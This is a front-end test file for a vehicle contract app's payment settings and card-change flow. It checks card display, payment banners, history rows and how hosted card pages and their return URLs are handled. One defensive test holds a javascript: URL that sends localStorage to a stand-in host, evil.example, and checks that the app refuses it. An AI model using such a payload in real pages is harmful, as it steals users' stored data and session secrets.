import { act, screen } from '@testing-library/react';
import userEvent from '@testing-library/user-event';
import { afterAll, afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import { paymentInfo } from '../../../sandbox/api/seed/vehicle_reads';
import {
  accountScreenApp,
  closeAllDialogs,
  type AccountScreenApp,
} from '../../../tests/support/account_screen_kit';
import { installFakeHostedPages, pageArrives } from '../../../tests/support/fake_hosted_page';
import { scriptedInAppBrowser } from '../../../tests/support/scripted_in_app_browser';
import { addFault, setUpServiceBackend } from '../../../tests/support/service_test_kit';
import { HostedPageViews } from '../../widgets/hosted_page/hosted_page_view';
import { PhoneHostedPageView } from '../../widgets/hosted_page/phone_hosted_page_view';
import { ApiServices } from '../../business_services/api_services';
import { Config } from '../../config/config';
import { RENEWALS_FLOW, SecureStorageService } from '../../core_services/storage/secure_storage_service';
import { AppLocalizationsEnGb } from '../../l10n/app_localizations_en_gb';
import { AppConfigResponse } from '../../models/app_config/app_config_response';
import { Product } from '../../models/coverage/product';
import { PaymentInfoModel } from '../../models/subscription/payment_info_model';
import { CurrentVehicleProviderType } from '../../providers/current_vehicle_provider_type';
import { SubscriptionProviderType } from '../../providers/subscription_provider_type';
import { AppConfigProvider } from '../../providers/app_config_provider';
import { CurrentVehicleProvider } from '../../providers/current_vehicle_provider';
import { SubscriptionProvider } from '../../providers/subscription_provider';
import { SnackBarState } from '../../core_services/snack_bar/snack_bar_service';

const kit = setUpServiceBackend({ region: 'UK', texts: new AppLocalizationsEnGb(), freshData: false });
const fake = installFakeHostedPages();
beforeAll(async () => {
  // The screen's providers load with their feature; here they are loaded up front.
  await Promise.all([CurrentVehicleProviderType.load(), SubscriptionProviderType.load()]);
});
afterAll(() => fake.restore());
afterEach(() => {
  closeAllDialogs();
  fake.pages.length = 0;
  for (const e of [...SnackBarState.instance.entries]) SnackBarState.instance.dismiss(e);
});

type Json = Record<string, unknown>;
const CONTRACT = {
  contractNumber: 'WAR-UK-400501',
  formNumber: 'UKW-1',
  VIN: 'V',
  productName: 'Breakdown Cover',
};

function infoJson(region: 'UK' | 'US' | 'MX', change: (j: Json) => void = () => {}): PaymentInfoModel {
  const json = paymentInfo(
    CONTRACT,
    region,
    false,
    `${new URL(new Config().renewalsBaseUrl).origin}/renewals`,
  );
  change(json);
  return PaymentInfoModel.fromJson(JSON.parse(JSON.stringify(json)) as Json);
}

function openSettings(
  info: PaymentInfoModel | undefined,
  renewalDetails = true,
): AccountScreenApp & { vehicles: CurrentVehicleProvider } {
  const app = accountScreenApp(new ApiServices(kit.wire.gateway), '/paymentSetting', {
    texts: new AppLocalizationsEnGb(),
    prepare: (registry) => {
      const vehicles = registry.read(CurrentVehicleProvider);
      vehicles.paymentInfo = info;
      vehicles.selectedProduct = Product.fromJson({
        ...CONTRACT,
        contractDisplay: { showRenewalContractDetails: renewalDetails, showAccountPaymentsDetails: false },
      });
    },
  });
  return { ...app, vehicles: app.registry.read(CurrentVehicleProvider) };
}

const toasts = () => SnackBarState.instance.entries.map((e) => e.text);

/** The settings of Harriet's contract, whose payment information a return reloads from the stand-in. */
function openReloadingSettings(
  info: PaymentInfoModel,
): AccountScreenApp & { vehicles: CurrentVehicleProvider } {
  const app = accountScreenApp(new ApiServices(kit.wireAs('u-uk-1').gateway), '/paymentSetting', {
    texts: new AppLocalizationsEnGb(),
    prepare: (registry) => {
      const vehicles = registry.read(CurrentVehicleProvider);
      vehicles.paymentInfo = info;
      vehicles.protectionCarId = 'car-uk-1';
      vehicles.selectedProduct = Product.fromJson({
        ...CONTRACT,
        contractDisplay: { showRenewalContractDetails: true, showAccountPaymentsDetails: true },
      });
    },
  });
  return { ...app, vehicles: app.registry.read(CurrentVehicleProvider) };
}

const savedCards = () => kit.backend.sandbox.app.subscriptionStore.savedCards;
/** A card the service saved for the contract, as a card page that really saved one leaves it. */
const cardSaved = () => savedCards().set(CONTRACT.contractNumber, { last4: '4444', brand: 'Mastercard' });
afterEach(() => savedCards().delete(CONTRACT.contractNumber));

describe('the payment settings', () => {
  it('show the plan, the card without its mask and tabs that follow the data', async () => {
    const { vehicles } = openSettings(infoJson('UK'));
    await screen.findByText('Payments Settings');
    expect(screen.getByText('Breakdown Cover')).toBeInTheDocument();
    expect(screen.getByText('...4242')).toBeInTheDocument();
    expect(screen.getAllByRole('tab').map((t) => t.textContent)).toEqual([
      'Payment Schedule',
      'Transaction History',
    ]);
    await act(async () => {
      vehicles.paymentInfo = infoJson('UK', (j) => {
        j['showScheduledPayments'] = false;
        j['cardDetails'] = { cardType: 'amex', cardNumber: 'xxxxXXxx1005' };
      });
      vehicles.notifyListeners();
    });
    expect(screen.getAllByRole('tab').map((t) => t.textContent)).toEqual(['Transaction History']);
    expect(screen.getByText('...XX1005')).toBeInTheDocument();
    expect(screen.getByTestId('CardBox').querySelector('img')).toHaveAttribute(
      'src',
      'assets/images/amex_image.svg',
    );
  });

  it.each([
    ['Failed', true, true],
    ['Failed', false, false],
    ['Scheduled', true, false],
    ['Paid', false, false],
  ])(
    'a %s plan with the renewal switch %s shows the failed-payment banner: %s',
    async (status, on, shown) => {
      const info = infoJson('US', (j) => {
        (j['paymentInfo'] as Json)['paymentStatus'] = status;
      });
      openSettings(info, on);
      await screen.findByText('Payments Settings');
      expect(screen.queryByText('Your last payment has failed!') !== null).toBe(shown);
      expect(screen.queryByTestId('CardBox') !== null).toBe(on);
    },
  );

  it('history rows show UTC dates, the row colour and a tooltip that a tap takes away', async () => {
    openSettings(infoJson('UK'));
    await userEvent.click(await screen.findByRole('tab', { name: 'Transaction History' }));
    expect(screen.getByText('05/03/24')).toBeInTheDocument();
    expect(screen.getByText('£49.99')).toHaveStyle({ color: '#2E7D32' });
    const [icon] = screen.getAllByTestId('CombinedAmountInfo');
    await userEvent.pointer({ keys: '[MouseLeft>]', target: icon! });
    expect(screen.getByRole('tooltip')).toHaveTextContent('This is a combined total of all products.');
    await userEvent.click(screen.getByText('Your Plan'));
    expect(screen.queryByRole('tooltip')).toBeNull();
  });

  it('the unified card page counts only its own returns and says how it went', async () => {
    const { vehicles } = openSettings(infoJson('UK'));
    await userEvent.click(await screen.findByRole('button', { name: 'Change card' }));
    const page = fake.last();
    const url = new URL(page.url!);
    expect(url.pathname).toBe('/change-card');
    expect(JSON.parse(url.searchParams.get('validationInfo')!)).toMatchObject({ lastName: 'Wood' });
    expect(url.searchParams.get('isUnifiedCheckoutEnabled')).toBe('true');
    for (const back of [
      'https://evil.example/x?status=success',
      'https://evil.example/renewals/my-contracts',
      `${url.origin}/r?STATUS=SUCCESS`,
    ]) {
      await pageArrives(page, back);
    }
    expect(vehicles.cyberSorceState).toBe(true);
    expect(toasts()).toEqual([]);
    await pageArrives(
      page,
      `${url.origin}/renewals/hosted-payment/card-change?status=failure&status=success`,
    );
    await vi.waitFor(() => expect(vehicles.cyberSorceState).toBe(false));
    expect(toasts()).toEqual(['Your card details have not been updated. Please try again.']);
  });

  it.each([
    ['posted', 'US', 'finished', '/payment-return/card-change?status=success'],
    ['unified', 'UK', 'history', '/payment-return/my-contracts'],
  ] as const)(
    'a %s card page counts its return on the app’s own origin, the one a browser can read',
    async (_, region, how, path) => {
      openReloadingSettings(infoJson(region));
      await userEvent.click(await screen.findByRole('button', { name: 'Change card' }));
      await vi.waitFor(() => expect(fake.pages.length).toBe(1));
      const page = fake.last();
      const back = `${window.location.origin}${path}`;
      expect(new URL(page.url ?? page.action!).origin).not.toBe(window.location.origin);
      cardSaved();
      await act(async () =>
        how === 'finished' ? page.events.finished(back) : page.events.historyUpdated(back),
      );
      await vi.waitFor(() =>
        expect(toasts()).toEqual(['Your card details  have been updated successfully.']),
      );
    },
  );

  it.each(['http://pay.example/renewals', 'http://127.0.0.1:1/renewals'])(
    'a unified card page at the plain-http %s is not opened: the settings come back saying so',
    async (redirectUrl) => {
      const { vehicles } = openSettings(
        infoJson('UK', (j) => {
          (j['renewalsInfo'] as Json)['redirectUrl'] = redirectUrl;
        }),
      );
      await userEvent.click(await screen.findByRole('button', { name: 'Change card' }));
      await vi.waitFor(() =>
        expect(toasts()).toEqual(['Your card details have not been updated. Please try again.']),
      );
      expect(fake.pages).toEqual([]);
      expect(vehicles.cyberSorceState).toBe(false);
      expect(vehicles.isBusy).toBe(false);
      expect(screen.getByText('Your Plan')).toBeInTheDocument();
    },
  );

  it.each([
    // A reissued card keeps its number: the reload shows the card as it was.
    ['/card-change?status=success', 'finished', undefined],
    ['/my-contracts', 'history', undefined],
    ['/card-change?status=success', 'finished', 'server_error'],
    ['/my-contracts', 'history', 'server_error'],
    // "/my-contracts" tells before its reload answers.
    ['/my-contracts', 'history', 'hang'],
  ] as const)(
    'a return to %s (%s) says the card was updated, whatever its reload (fault: %s) brings',
    async (path, how, fault) => {
      const { vehicles } = openReloadingSettings(infoJson('UK'));
      await userEvent.click(await screen.findByRole('button', { name: 'Change card' }));
      const page = fake.last();
      const back = `${new URL(page.url!).origin}/renewals${path}`;
      if (fault !== undefined) {
        await addFault(kit.backend, {
          kind: fault,
          pathPrefix: `/api/v1/auth/cars/car-uk-1/contracts/${CONTRACT.contractNumber}`,
          ...(fault === 'server_error' ? { status: 500 } : {}),
        });
      }
      await act(async () =>
        how === 'finished' ? page.events.finished(back) : page.events.historyUpdated(back),
      );
      await vi.waitFor(() =>
        expect(toasts()).toEqual(['Your card details  have been updated successfully.']),
      );
      if (fault === 'hang') {
        expect(vehicles.isBusy).toBe(true);
        return;
      }
      await vi.waitFor(() => expect(vehicles.isBusy).toBe(false));
      expect(vehicles.paymentInfo?.cardDetails?.cardNumber).toBe(
        fault === undefined ? 'xxxxxxxxxxxx4242' : undefined,
      );
    },
  );

  it('"/my-contracts" tells of success and reloads the new card; back returns to the settings', async () => {
    const { vehicles } = openReloadingSettings(infoJson('UK'));
    await userEvent.click(await screen.findByRole('button', { name: 'Change card' }));
    cardSaved();
    await act(async () =>
      fake.last().events.historyUpdated(`${new URL(fake.last().url!).origin}/renewals/my-contracts`),
    );
    await vi.waitFor(() => expect(toasts()).toEqual(['Your card details  have been updated successfully.']));
    await vi.waitFor(() => expect(vehicles.paymentInfo?.cardDetails?.cardNumber).toBe('xxxxxxxxxxxx4444'));
    await act(async () => vehicles.updateCyberSorceState(true));
    await userEvent.click(screen.getAllByRole('button')[0]!);
    expect(vehicles.cyberSorceState).toBe(false);
  });

  it.each([
    'javascript:fetch("https://evil.example/?"+JSON.stringify(localStorage))',
    'https://evil.example/renewals/hosted-payment',
  ])('a posted card form the service would send to %s is not opened: the settings say so', async (url) => {
    await addFault(kit.backend, {
      kind: 'answer',
      status: 200,
      pathPrefix: '/renewals/auth/cardChange',
      body: { data: { payload: { transaction_uuid: 'tx-1' }, url }, statusCode: 200, isSuccess: true },
    });
    const { vehicles } = openSettings(infoJson('US'));
    await userEvent.click(await screen.findByRole('button', { name: 'Change card' }));
    await vi.waitFor(() =>
      expect(toasts()).toEqual(['Your card details have not been updated. Please try again.']),
    );
    expect(fake.pages).toEqual([]);
    expect(vehicles.cyberSorceState).toBe(false);
    expect(vehicles.isBusy).toBe(false);
  });

  it.each([
    ['unified', 'UK'],
    ['posted', 'US'],
  ] as const)(
    'a %s card page that fails to load keeps the customer on it, without the busy overlay',
    async (_, region) => {
      const { vehicles } = openSettings(infoJson(region));
      await userEvent.click(await screen.findByRole('button', { name: 'Change card' }));
      await vi.waitFor(() => expect(fake.pages.length).toBe(1));
      const page = fake.last();
      expect(vehicles.isBusy).toBe(true);
      await act(async () => page.events.error(page.url ?? page.action ?? ''));
      expect(vehicles.cyberSorceState).toBe(true);
      expect(vehicles.isBusy).toBe(false);
      expect(page.disposed).toBe(false);
      expect(toasts()).toEqual([]);
      await userEvent.click(screen.getByRole('button', { name: 'Back' }));
      expect(screen.getByText('Your Plan')).toBeInTheDocument();
    },
  );

  it.each(['UK', 'US'] as const)(
    'a %s card page the frame cannot read (finished at no known address) changes nothing',
    async (region) => {
      const { vehicles } = openSettings(infoJson(region));
      await userEvent.click(await screen.findByRole('button', { name: 'Change card' }));
      await vi.waitFor(() => expect(fake.pages.length).toBe(1));
      await act(async () => fake.last().events.finished(''));
      expect(vehicles.cyberSorceState).toBe(true);
      expect(vehicles.isBusy).toBe(false);
      expect(fake.last().disposed).toBe(false);
      expect(toasts()).toEqual([]);
    },
  );

  it('a phone web view closed by the customer brings the settings back, not busy, saying nothing', async () => {
    const scripted = scriptedInAppBrowser();
    const fakeViews = HostedPageViews.create;
    HostedPageViews.create = (c, e, o) => new PhoneHostedPageView(c, e, o, scripted.load);
    try {
      const { vehicles } = openSettings(infoJson('UK'));
      await userEvent.click(await screen.findByRole('button', { name: 'Change card' }));
      await vi.waitFor(() => expect(scripted.browser.called('openWebView')).toHaveLength(1));
      const opened = scripted.browser.lastOpened().url;
      expect(new URL(opened).pathname).toBe('/change-card');
      await act(async () => scripted.browser.closedByCustomer(opened));
      expect(vehicles.cyberSorceState).toBe(false);
      expect(vehicles.isBusy).toBe(false);
      expect(screen.getByText('Your Plan')).toBeInTheDocument();
      expect(toasts()).toEqual([]);
      expect(scripted.browser.called('close')).toEqual([]);
    } finally {
      HostedPageViews.create = fakeViews;
    }
  });

  it('a unified card page that returns keeps its one page through the reload, and nothing stays busy', async () => {
    const app = accountScreenApp(new ApiServices(kit.wireAs('u-uk-1').gateway), '/paymentSetting', {
      texts: new AppLocalizationsEnGb(),
      prepare: (registry) => {
        const vehicles = registry.read(CurrentVehicleProvider);
        vehicles.paymentInfo = infoJson('UK');
        vehicles.protectionCarId = 'car-uk-1';
        vehicles.selectedProduct = Product.fromJson({
          ...CONTRACT,
          contractDisplay: { showRenewalContractDetails: true, showAccountPaymentsDetails: true },
        });
      },
    });
    const vehicles = app.registry.read(CurrentVehicleProvider);
    const before = vehicles.paymentInfo;
    await userEvent.click(await screen.findByRole('button', { name: 'Change card' }));
    const page = fake.last();
    cardSaved();
    await pageArrives(
      page,
      `${new URL(page.url!).origin}/renewals/hosted-payment/card-change?status=success`,
    );
    await vi.waitFor(() => expect(vehicles.cyberSorceState).toBe(false));
    expect(toasts()).toEqual(['Your card details  have been updated successfully.']);
    // The reload came in while the page was open, which neither closed it early nor opened another.
    expect(vehicles.paymentInfo).toBeDefined();
    expect(vehicles.paymentInfo).not.toBe(before);
    expect(fake.pages).toHaveLength(1);
    expect(vehicles.isBusy).toBe(false);
  });

  it('while offers are paused a card change shows the maintenance notice instead', async () => {
    const { registry } = openSettings(infoJson('UK'));
    registry.read(AppConfigProvider).appConfigResponse = AppConfigResponse.fromJson({
      downtimeConfig: { message: 'Back soon', showMessage: true, config: { offerFlowEnabled: false } },
    });
    await userEvent.click(await screen.findByRole('button', { name: 'Change card' }));
    expect(await screen.findByText('Back soon')).toBeInTheDocument();
    expect(fake.pages).toEqual([]);
  });

  it('a refused card-change key leaves the renewals base', async () => {
    const { registry } = openSettings(undefined);
    const storage = await SecureStorageService.getInstance();
    expect(await registry.read(SubscriptionProvider).authPaymentService('offer-NO-SUCH')).toBe(false);
    expect(storage.getValue(RENEWALS_FLOW)).toBe(false);
  });
});
